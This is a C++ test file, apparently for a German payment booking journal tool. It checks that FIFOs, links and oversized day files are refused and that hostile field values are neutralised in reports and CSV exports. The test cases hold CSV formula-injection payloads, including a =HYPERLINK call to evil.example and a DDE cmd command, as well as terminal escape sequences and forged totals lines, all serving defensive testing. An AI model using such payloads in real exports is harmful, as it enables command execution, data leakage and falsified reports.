    // Only the start is compared, so details such as a system's reason may follow.
    const char* err;  // the start of standard error; %1 the day file
    // Every booking counted here is one of 10 euros, from which the test derives the expected sum.
    int sold;         // bookings counted
};

void PrintTo(const FileCase& c, std::ostream* os) {
    *os << c.name;
}

class JournalFileTest : public testing::TestWithParam<FileCase>, public JournalFixture {};

// The binary is killed when it has not ended within the time: a FIFO must not hold it up.
TEST_P(JournalFileTest, IsReadWithinItsBoundsOrRefused) {
    GetParam().plant(fileOf("2026-12-16"));

    const JournalRun run = this->run({q("journal"), q("2026-12-16")}, std::chrono::seconds(30));

    EXPECT_FALSE(run.timedOut);
    EXPECT_EQ(run.exitCode, GetParam().exitCode);
    // The path is filled into the expected text here because the table is built before a profile
    // and its folder exist.
    EXPECT_TRUE(run.err.startsWith(q(GetParam().err).arg(fileOf("2026-12-16"))))
        << run.err.toStdString();
    // The totals line is expected in each case, also when the file was refused. The sum is padded
    // to two places: no booking gives 0,00 with an extra space in front, one booking gives 10,00
    // in the same column.
    EXPECT_TRUE(run.out.contains(QStringLiteral("Verkauft:                %1         %2,00 Euro\n")
                                     .arg(GetParam().sold)
                                     .arg(10 * GetParam().sold, 2)
                                     .toUtf8()));
}

// A day file with a booking, which a link may lead to.
void writeBooking(const QString& file) {
    QFile out(file);
    ASSERT_TRUE(out.open(QIODevice::WriteOnly));
    out.write((reserve("16T09:00:00", "sale", "1000000000000001", "10", "101") + u'\n' +
               commit("16T09:00:05", "101", "committed", "R-101") + u'\n')
                  .toUtf8());
}

// Shared by the table and by the doctor's test further down, as both commands give the same reason
// for such a file. The placeholder is the path of the day file.
const char* const kNotRegular =
    "Die Datei %1 kann nicht gelesen werden: sie ist keine reguläre Datei";

INSTANTIATE_TEST_SUITE_P(
    Files, JournalFileTest,
    testing::Values(
        FileCase{"Fifo", [](const QString& day) { ASSERT_TRUE(testsupport::makeFifo(day)); }, 1,
                 kNotRegular, 0},
        FileCase{"LinkToDevZero",
                 [](const QString& day) { ASSERT_TRUE(QFile::link(q("/dev/zero"), day)); }, 1,
                 kNotRegular, 0},
        FileCase{"LinkToAnotherFile",
                 [](const QString& day) {
                     // The link leads to a regular file with a good booking, and the case still
                     // expects none counted: a link is refused for being one, whatever it points
                     // to.
                     writeBooking(day + q(".elsewhere"));
                     ASSERT_TRUE(QFile::link(day + q(".elsewhere"), day));
                 },
                 1, kNotRegular, 0},
        FileCase{"LineOverItsBound",
                 [](const QString& day) {
                     writeBooking(day);
                     QFile file(day);
                     // Append keeps the two lines just written; opening for writing alone would
                     // empty the file.
                     ASSERT_TRUE(file.open(QIODevice::Append));
                     // One byte more than the 65536 that are allowed, then a line end. The line is
                     // skipped with a warning, the booking before it still counts and the exit
                     // code stays 0.
                     file.write(QByteArray(64 * 1024 + 1, '{') + '\n');
                 },
                 0, "Zeile 3 in %1 ist länger als 64 KiB und wurde übersprungen.\n", 1},
        // Sparse: the hole reads as zeros, and a booking lies beyond the bound.
        FileCase{"FileOverItsBound",
                 [](const QString& day) {
                     writeBooking(day);
                     QFile file(day);
                     // Opened for reading and writing because that keeps the booking at the start
                     // of the file.
                     ASSERT_TRUE(file.open(QIODevice::ReadWrite));
                     ASSERT_TRUE(file.seek(qint64(256) * 1024 * 1024 + 1));
                     // A sale of 90 euros that must not be counted. If the bound were not kept,
                     // the total would show two bookings and 100,00 Euro instead of one and 10,00.
                     file.write('\n' + reserve("16T10:00:00", "sale", "1", "90", "102").toUtf8() +
                                '\n' + commit("16T10:00:05", "102", "committed", "R").toUtf8());
                 },
                 0,
                 "Die Datei %1 ist größer als 256 MiB; gelesen wurden nur ihre ersten 256 MiB, "
                 "ab Zeile 3 fehlt der Rest",
                 1}),
    [](const auto& info) { return std::string(info.param.name); });

// The doctor, which hung on a FIFO in a day file's place, names the file and goes on.
TEST_F(JournalCommandTest, TheDoctorIsNotHeldUpByAFifo) {
    const QString day = fileOf(QDate::currentDate().toString(q("yyyy-MM-dd")).toUtf8().constData());
    // Nothing ever writes to this FIFO, so a plain blocking open for reading would wait until the
    // run is killed.
    ASSERT_TRUE(testsupport::makeFifo(day));

    const JournalRun run = this->run({q("doctor")}, std::chrono::seconds(60));

    EXPECT_FALSE(run.timedOut);
    EXPECT_EQ(run.exitCode, 1);
    // The message stands on standard output as one of the doctor's findings, whereas the journal
    // command gives it on standard error.
    EXPECT_TRUE(
        run.out.contains((QStringLiteral("Buchungsjournal: ") + q(kNotRegular).arg(day)).toUtf8()));
    EXPECT_TRUE(run.out.contains("Gruppe vendaria: ")) << "the checks after the journal's ran";
}

// ---- texts of the service in the report's fields ----

// A booking committed with these texts, and one whose commit got no answer, so that its
// transaction and card show in the text and on the slip too.
struct FieldCase {
    const char* name;
    // The texts are plain here, with real control characters and quotes; they are escaped only
    // when the journal lines are built.
    const char* card;
    const char* transaction;
    const char* reference;
    // Bytes as they stand in the CSV, with quotes doubled and each replaced control character as
    // the three UTF-8 bytes of U+FFFD.
    const char* csvPiece;  // what the CSV's bytes hold; "" for nothing to look for
};

void PrintTo(const FieldCase& c, std::ostream* os) {
    *os << c.name;
}

// Makes any text fit between the quotes of a JSON string. Without it a quote or line feed in a
// case would break the journal line, which would then be skipped instead of reaching the report's
// fields.
QString json(const char* text) {
    return JSON::escapeJsonText(q(text));
}

class HostileFieldTest : public testing::TestWithParam<FieldCase>, public JournalFixture {
protected:
    void SetUp() override {
        const FieldCase& c = GetParam();
        // The suffix gives the second booking a transaction of its own, so its unanswered commit
        // cannot be joined to the first booking. It is added after escaping and needs none itself.
        const QString uncertain = json(c.transaction) + q("U");
        // The first booking of 10 euros is committed and the second of 5 is left unanswered, so
        // the tests expect one sold and one uncertain. The values are filled in with one arg()
        // call for each line, so a percent sign in one of them cannot be replaced by the next.
        write("2026-12-16",
              {line("16T09:00:00",
                    QStringLiteral(R"("step":"reserve","action":"sale","card":"%1","amount":"10",)"
                                   R"("outcome":"reserved","transaction":"%2","bookedAmount":"10")")
                        .arg(json(c.card), json(c.transaction))),
               line("16T09:00:05",
                    QStringLiteral(R"("step":"commit","transaction":"%1","outcome":"committed",)"
                                   R"("reference":"%2")")
                        .arg(json(c.transaction), json(c.reference))),
               line("16T09:10:00",
                    QStringLiteral(R"("step":"reserve","action":"sale","card":"%1","amount":"5",)"
                                   R"("outcome":"reserved","transaction":"%2","bookedAmount":"5")")
                        .arg(json(c.card), uncertain)),
               line("16T09:10:05",
                    QStringLiteral(R"("step":"commit","transaction":"%1","outcome":"no answer")")
                        .arg(uncertain))});
    }

    // No control character but the line ends allowed.
    static void expectNoControls(const QString& text, const QString& lineEnd) {
        // Works on a copy, since remove() changes the string. For the CSV the line end is the pair
        // CR LF, so a CR or LF standing alone stays in the text and is found.
        const QString fields = QString(text).remove(lineEnd);
        // Covers the C0 range from 0 to 1F, DEL, and the C1 range from 80 to 9F, which some
        // terminals also obey.
        static const QRegularExpression control(QStringLiteral("[\\x{0}-\\x{1f}\\x{7f}-\\x{9f}]"));
        const QRegularExpressionMatch match = control.match(fields);
        EXPECT_FALSE(match.hasMatch()) << "control character at " << match.capturedStart();
    }

    // One totals block: one "Summen" line, one sold line.
    static void expectOneTotalsBlock(const QString& text, const QString& sold) {
        const QStringList lines = text.split(u'\n');
        // Counts lines that consist of the word alone, which is what a line feed let through from
        // a field would produce a second time.
        EXPECT_EQ(lines.count(q("Summen")), 1);
        // The list has to hold just the genuine line. A reference that brings its own sold line of
        // 9 bookings and 99,00 Euro would add a second entry.
        EXPECT_EQ(lines.filter(QRegularExpression(q("^Verkauft:"))), QStringList{sold});
    }
};

TEST_P(HostileFieldTest, TheTextShowsNoControlCharacterAndOneTotalsBlock) {
    const JournalRun run = ctl({q("2026-12-16")});

    EXPECT_EQ(run.exitCode, 0);
    const QString text = QString::fromUtf8(run.out);
    expectNoControls(text, q("\n"));
    expectOneTotalsBlock(text, q("Verkauft:                1         10,00 Euro"));
    // The second booking of the case; this shows that its line was read and not skipped.
    EXPECT_TRUE(text.contains(q("Ungewiss:                1\n")));
}

TEST_P(HostileFieldTest, TheSlipShowsNoControlCharacterAndOneTotalsBlock) {
    // Formats the slip in this process from the files SetUp wrote, so no printer is needed to look
    // at its text.
    const QString slip = journal::formatJournalSlip(
        journal::readJournal(journalFolder(), QDate(2026, 12, 16), QDate(2026, 12, 16)));

    expectNoControls(slip, q("\n"));
    QStringList lines = slip.split(u'\n');
    EXPECT_EQ(lines.count(q("Summen")), 1);
    // Only the number of sold lines is checked, not their content, as the slip is laid out for a
    // narrower line than the text report.
    EXPECT_EQ(lines.filter(QRegularExpression(q("^Verkauft:"))).size(), 1);
}

// Every field quoted, none starting as a formula, no control character within.
TEST_P(HostileFieldTest, TheCsvQuotesEveryFieldAndRunsNoFormula) {
    const JournalRun run = ctl({q("2026-12-16"), q("--csv")});

    EXPECT_EQ(run.exitCode, 0);
    // Leaves out the three bytes of the BOM, which stand before the first quote and would make the
    // header row fail the pattern.
    const QString text = QString::fromUtf8(run.out.mid(3));
    expectNoControls(text, q("\r\n"));
    // A row is one or more quoted fields separated by semicolons, and a quote inside a field has
    // to be doubled. A bare field or a single quote within one breaks the match.
    static const QRegularExpression quotedRow(q(R"(^"([^"]|"")*"(;"([^"]|"")*")*$)"));
    for (const QString& row : text.split(q("\r\n"), Qt::SkipEmptyParts)) {
        EXPECT_TRUE(quotedRow.match(row).hasMatch()) << row.toStdString();
    }
    const std::vector<QStringList> rows = csvRows(run.out);
    // The header and the two bookings. More rows would mean that a line end from a field had split
    // one.
    ASSERT_EQ(rows.size(), 3u);
    for (const QStringList& row : rows) {
        for (const QString& field : row) {
            // The second condition is needed because every string contains the empty one: without
            // it an empty field, such as the missing reference of the uncertain booking, would
            // fail.
            EXPECT_FALSE(QStringLiteral("=+-@\t\r").contains(field.left(1)) && !field.isEmpty())
                << field.toStdString();
        }
    }
    EXPECT_TRUE(run.out.contains(GetParam().csvPiece)) << GetParam().csvPiece;
}

INSTANTIATE_TEST_SUITE_P(
    Fields, HostileFieldTest,
    testing::Values(
        FieldCase{"HyperlinkReference", "1000000000000001", "101",
                  R"(=HYPERLINK("http://evil.example/?"&D2;"Beleg"))",
                  R"x(;"'=HYPERLINK(""http://evil.example/?""&D2;""Beleg"")";"101")x"},
        FieldCase{"CommandTransaction", "1000000000000001", "+cmd|' /C calc'!A0", "R-1",
                  "\"R-1\";\"'+cmd|' /C calc'!A0\"\r\n"},
        FieldCase{"SumTransaction", "1000000000000001", "@SUM(1+1)", "R-1",
                  "\"R-1\";\"'@SUM(1+1)\"\r\n"},
        FieldCase{"MinusCard", "-1+1000000000000", "102", "R-1", "\"'-1+1 0000 0000 0000\""},
        FieldCase{"TabReference", "1000000000000001", "103", "\t=1+2",
                  "\"'\xEF\xBF\xBD=1+2\";\"103\""},
        FieldCase{"CarriageReturnTransaction", "1000000000000001", "\r=1+2", "R-1",
                  "\"'\xEF\xBF\xBD=1+2\"\r\n"},
        FieldCase{"ReferenceForgingTotalsAndClearingTheScreen", "1000000000000001", "104",
                  "R-1\n\x1b[2J\nSummen\nVerkauft:                9         99,00 Euro",
                  "\"R-1\xEF\xBF\xBD\xEF\xBF\xBD[2J\xEF\xBF\xBDSummen\xEF\xBF\xBDVerkauft:"},
        FieldCase{"TransactionWithLineEnds", "1000000000000001", "105\nSummen\n", "R-1",
                  "\"105\xEF\xBF\xBDSummen\xEF\xBF\xBD\"\r\n"},
        FieldCase{"CardWithEscape", "1000\x1b]0;x\x07", "106", "R-1",
                  "\"1000 \xEF\xBF\xBD]0; x\xEF\xBF\xBD\""},
        FieldCase{"DeleteAndC1", "1000000000000001", "107",
                  "R\x7f\xc2\x9b"
                  "2J",
                  "\"R\xEF\xBF\xBD\xEF\xBF\xBD"
                  "2J\""}),
    [](const auto& info) { return std::string(info.param.name); });

}  // namespace
